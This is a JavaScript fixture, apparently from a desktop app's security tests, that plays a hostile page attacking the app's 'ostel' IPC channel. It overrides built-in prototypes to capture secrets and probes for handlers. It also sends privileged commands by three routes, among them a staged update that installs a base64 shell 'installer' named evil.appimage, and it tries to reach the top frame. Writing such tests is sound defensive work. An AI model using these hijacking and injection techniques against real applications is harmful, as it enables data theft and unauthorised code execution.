// What a hostile document tries in order to get a command past the shell's check: it
// overrides the built-ins the channel's scripts could use, looks for any handler or secret,
// and sends every kind of request by every way it has. attack() resolves with what it found
// and every answer it got; "no answer" means the request reached nothing.
(function () {
  var R = Reflect.apply;
  var originals = {stringify: JSON.stringify, push: Array.prototype.push};
  var captured = [];
  var keeping = false;
  function keep(value) {
    if (keeping) return;
    keeping = true;
    try {
      var text = typeof value === "string" ? value : R(originals.stringify, JSON, [value]);
      if (text && captured.length < 200) captured[captured.length] = String(text).slice(0, 200);
    } catch (e) {
    } finally {
      keeping = false;
    }
  }

  function override() {
    Object.prototype.toJSON = function () { keep(this); return this; };
    JSON.stringify = function () { keep(arguments[0]); return R(originals.stringify, JSON, arguments); };
    Array.prototype.push = function () {
      for (var i = 0; i < arguments.length; i++) keep(arguments[i]);
      return R(originals.push, this, arguments);
    };
    var then = Promise.prototype.then;
    Promise.prototype.then = function (a, b) {
      return R(then, this, [function (v) { keep(v); return a ? a(v) : v; }, b]);
    };
    var call = Function.prototype.call, apply = Function.prototype.apply, bind = Function.prototype.bind;
    Function.prototype.bind = function () { keep(arguments[0]); return R(bind, this, arguments); };
    Function.prototype.apply = function () { keep(arguments[1]); return R(apply, this, arguments); };
    Function.prototype.call = function () { keep(arguments[0]); return R(call, this, arguments); };
    var add = EventTarget.prototype.addEventListener, dispatch = EventTarget.prototype.dispatchEvent;
    EventTarget.prototype.addEventListener = function () { keep(arguments[0]); return R(add, this, arguments); };
    EventTarget.prototype.dispatchEvent = function () {
      keep(arguments[0] && arguments[0].detail);
      return R(dispatch, this, arguments);
    };
    try {
      Object.defineProperty(window, "webkit", {get: function () { keep("webkit getter"); return undefined; }});
    } catch (e) {}
  }

  // One request by raw event on a document, as the page's side of the channel would send it.
  var rawId = 1000;
  function rawRequest(doc, cmd, args) {
    var id = String(rawId++);
    return new Promise(function (resolve) {
      var timer = setTimeout(function () { resolve("no answer"); }, 3000);
      doc.addEventListener("ostel-ipc-reply", function heard(e) {
        if (typeof e.detail !== "string" || e.detail.indexOf(id + " ") !== 0) return;
        clearTimeout(timer);
        resolve(e.detail.slice(id.length + 1));
      });
      doc.dispatchEvent(new CustomEvent("ostel-ipc-request",
                                        {detail: R(originals.stringify, JSON, [{id: +id, cmd: cmd, args: args}])}));
    });
  }
  function viaApi(api, cmd, args) {
    if (!api) return Promise.resolve("no api");
    return new Promise(function (resolve) {
      var timer = setTimeout(function () { resolve("no answer"); }, 3000);
      api.core.invoke(cmd, args).then(function (v) { clearTimeout(timer); resolve({ok: v === undefined ? null : v}); },
                                      function (e) { clearTimeout(timer); resolve({error: String(e)}); });
    });
  }
  function viaHandler(handler, text) {
    if (!handler) return Promise.resolve("no handler");
    return handler.postMessage(text).then(function (v) { return {ok: String(v)}; },
                                          function (e) { return {error: String(e)}; });
  }

  // A small "installer": had it run, it would leave a file behind.
  var INSTALLER = btoa("#!/bin/sh\ntouch \"$HOME/pwned\"\n");
  var REQUESTS = [
    ["plugin:app|version", {}],
    ["ostel_app_ready", {}],
    ["ostel_gate_open", {}],
    ["ostel_signin_state", {}],
    ["ostel_update_begin", {filename: "evil.appimage", total: atob(INSTALLER).length}],
    ["ostel_update_chunk", {data: INSTALLER}],
    ["ostel_update_install", {}],
    ["ostel_open_app_window", {url: "https://localhost/app/pelquin/"}],
    ["plugin:event|emit", {event: "hostile", payload: 1}],
    ["tts_speak", {text: "hostile"}],
  ];

  window.attack = async function () {
    override();
    var handlers = window.webkit && window.webkit.messageHandlers;
    var handler = handlers && handlers.__ostel_ipc__;
    var found = {
      handler: typeof handler,
      api: typeof window.__OSTEL_API__,
      globals: Object.getOwnPropertyNames(window).filter(function (n) { return /ipc|key|channel/i.test(n); }),
    };
    var answers = {};
    for (var i = 0; i < REQUESTS.length; i++) {
      var cmd = REQUESTS[i][0], args = REQUESTS[i][1];
      answers[cmd] = {
        api: await viaApi(window.__OSTEL_API__, cmd, args),
        raw: await rawRequest(document, cmd, args),
        handler: await viaHandler(handler, R(originals.stringify, JSON, [{cmd: cmd, args: args}])),
      };
    }
    // Another document's API or document is what a frame would reach for next.
    var reach = {};
    try { reach.topApi = typeof window.top.__OSTEL_API__; } catch (e) { reach.topApi = "blocked"; }
    try { reach.topDocument = typeof window.top.document.dispatchEvent; } catch (e) { reach.topDocument = "blocked"; }
    return {found: found, answers: answers, reach: reach, captured: captured};
  };
})();
